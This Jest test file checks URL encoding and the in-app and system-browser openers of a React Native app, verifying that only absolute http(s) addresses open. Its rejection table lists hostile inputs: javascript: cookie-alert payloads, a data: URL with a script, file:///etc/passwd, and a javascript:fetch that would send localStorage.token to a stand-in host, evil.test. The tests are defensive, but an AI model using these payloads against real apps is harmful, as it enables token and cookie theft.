/*
 * Follows an address from its encoding to the call that hands it to the platform. The first group
 * checks normalizeUrl alone, the second how the in-app browser's opener passes on results and
 * failures, and the third runs one table of addresses through both openers and through
 * isWebAddress, so that they cannot drift apart. The platform calls are replaced, so nothing
 * really opens, and spies on ErrorUtility.throwError tell reported failures from unreported ones.
 */
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import { ErrorUtility } from '../errors/ErrorUtility';
import { isWebAddress } from './isWebAddress';
import { normalizeUrl } from './normalizeUrl';
import { openInSystemBrowserAsync } from './openInSystemBrowserAsync';
import { openWebBrowserAsync } from './openWebBrowserAsync';

// Jest lifts this call above the imports, so the opener under test already receives the replaced
// module.
jest.mock('expo-web-browser', () => ({ openBrowserAsync: jest.fn() }));

const openBrowserAsync = WebBrowser.openBrowserAsync as jest.Mock;

describe('normalizeUrl', () => {
  it.each([
    // Escapes of reserved characters must survive: they are part of signed and redirect links.
    ['https://x.test/a?next=https%3A%2F%2Fy.test%2Fb%26c', 'https://x.test/a?next=https%3A%2F%2Fy.test%2Fb%26c'],
    ['https://x.test/files/a%2Fb?sig=ab%2B%3D', 'https://x.test/files/a%2Fb?sig=ab%2B%3D'],
    ['https://x.test/my page', 'https://x.test/my%20page'],
    ['https://x.test/my%20page', 'https://x.test/my%20page'],
    ['https://x.test/café?q="ü"', 'https://x.test/caf%C3%A9?q=%22%C3%BC%22'],
    ['https://x.test/a;b,c@d$e+f#frag', 'https://x.test/a;b,c@d$e+f#frag'],
    ["https://x.test/-_.!~*'()", "https://x.test/-_.!~*'()"],
    ['http://[::1]:8080/x', 'http://[::1]:8080/x'],
  ])('%s opens as %s', (given, opened) => {
    // Only characters outside the allowed set change: é becomes its two UTF-8 bytes, %C3%A9, while
    // an existing %20 stays and does not turn into %2520.
    expect(normalizeUrl(given)).toBe(opened);
  });

  // The three forms are a percent sign at the end, one before characters that are not hex digits,
  // and one with a single digit after it.
  it.each(['https://x.test/100%', 'https://x.test/%zz', 'https://x.test/%2'])('refuses the malformed escape in %s', (url) => {
    expect(() => normalizeUrl(url)).toThrow(URIError);
  });

  it('refuses a broken character', () => {
    // A surrogate without its partner has no UTF-8 form, so encodeURIComponent throws.
    expect(() => normalizeUrl('https://x.test/\uD800')).toThrow(URIError);
  });
});

describe('openWebBrowserAsync', () => {
  let consoleError: jest.SpyInstance;
  beforeEach(() => {
    openBrowserAsync.mockReset();
    consoleError = jest.spyOn(console, 'error').mockImplementation(() => undefined);
  });
  afterEach(() => consoleError.mockRestore());

  it('opens the address with its escapes kept and completes with the platform', async () => {
    openBrowserAsync.mockResolvedValue({ type: 'dismiss' });
    await expect(openWebBrowserAsync('https://x.test/r?to=%2Fhome%26tab=1 x')).resolves.toEqual({ type: 'dismiss' });
    // Decoding %26 would turn it into a separator and split tab=1 off as a parameter of its own;
    // the blank is the only thing encoded.
    expect(openBrowserAsync).toHaveBeenCalledWith('https://x.test/r?to=%2Fhome%26tab=1%20x');
  });

  it('reports a failure of the browser and passes it on', async () => {
    const failure = new Error('no browser');
    openBrowserAsync.mockRejectedValue(failure);
    // The spy only watches: the real method still runs and rethrows, which the rejection below
    // relies on.
    const capture = jest.spyOn(ErrorUtility, 'throwError');
    await expect(openWebBrowserAsync('https://x.test/')).rejects.toBe(failure);
    expect(capture).toHaveBeenCalledWith(failure, undefined);
    capture.mockRestore();
  });

  // The final %A has one digit, so normalizeUrl throws before requireWebAddress reaches its
  // reporting branch; the async opener turns that into a rejection.
  it('fails on a malformed escape before the browser opens, without a report', async () => {
    const capture = jest.spyOn(ErrorUtility, 'throwError');
    await expect(openWebBrowserAsync('https://x.test/%E0%A4%A')).rejects.toThrow(URIError);
    expect(openBrowserAsync).not.toHaveBeenCalled();
    expect(capture).not.toHaveBeenCalled();
    expect(consoleError).not.toHaveBeenCalled();
    capture.mockRestore();
  });
});

describe('the one rule of every opener: absolute http(s) only', () => {
  let consoleError: jest.SpyInstance;
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openBrowserAsync.mockReset().mockResolvedValue({ type: 'dismiss' });
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    consoleError = jest.spyOn(console, 'error').mockImplementation(() => undefined);
  });
  afterEach(() => {
    openURL.mockRestore();
    consoleError.mockRestore();
  });

  // The third entry is a function because openURL is assigned in beforeEach, after this table is
  // built; read directly, it would still be undefined.
  const openers: [string, (url: string) => Promise<unknown>, () => jest.Mock | jest.SpyInstance][] = [
    ['the in-app browser', openWebBrowserAsync, () => openBrowserAsync],
    ['the system browser', openInSystemBrowserAsync, () => openURL],
  ];

  // [address, what the platform is handed, or undefined when nothing may open]
  const addresses: [string, string | undefined][] = [
    ['https://example.test/a?b=1', 'https://example.test/a?b=1'],
    ['http://example.test', 'http://example.test'],
    ['HTTPS://EXAMPLE.TEST/', 'HTTPS://EXAMPLE.TEST/'],
    [' https://example.test/ ', 'https://example.test/'],
    ['\thttps://example.test/', 'https://example.test/'],
    ['javascript:alert(document.cookie)', undefined],
    ['JavaScript:alert(1)', undefined],
    [' javascript:alert(1)', undefined],
    ['\tjavascript:alert(1)', undefined],
    ['java\tscript:alert(1)', undefined],
    ['javascript:alert(1)//http://example.test', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['intent://scan/#Intent;scheme=zxing;end', undefined],
    ['file:///etc/passwd', undefined],
    ['saltova://open?screen=Dev', undefined],
    ['//example.test/', undefined],
    ['https://', undefined],
    ['see https://example.test', undefined],
    ['', undefined],
  ];

  describe.each(openers)('%s', (_name, open, platform) => {
    it.each(addresses)('%j → %j', async (url, opened) => {
      const report = jest.spyOn(ErrorUtility, 'throwError');
      if (opened === undefined) {
        await expect(open(url)).rejects.toThrow('Only http(s) addresses are opened');
        expect(platform()).not.toHaveBeenCalled();
        // A refusal is reported exactly once, unlike the malformed escape above, which is not
        // reported.
        expect(report).toHaveBeenCalledTimes(1);
      } else {
        await open(url);
        expect(platform()).toHaveBeenCalledWith(opened);
        expect(report).not.toHaveBeenCalled();
      }
      report.mockRestore();
    });
  });

  it('names only the scheme of a refused address in the report', async () => {
    const report = jest.spyOn(ErrorUtility, 'throwError');
    await expect(openWebBrowserAsync('javascript:fetch("https://evil.test/?t="+localStorage.token)')).rejects.toThrow('scheme: javascript');
    // The rest of a refused address may hold private data, so the error carries only the text
    // before the first colon.
    expect(String(report.mock.calls[0][0])).not.toContain('evil.test');
    report.mockRestore();
  });

  it('tells the screens that check first the same answer', () => {
    // The address is compared along with the answer so that a failing entry can be recognised in
    // the message.
    for (const [url, opened] of addresses) expect([url, isWebAddress(url)]).toEqual([url, opened !== undefined]);
    expect(isWebAddress(undefined)).toBe(false);
    // Here the openers would fail with a URIError; isWebAddress catches it and answers false, so a
    // screen can ask without handling errors.
    expect(isWebAddress('https://x.test/%zz')).toBe(false);
  });
});
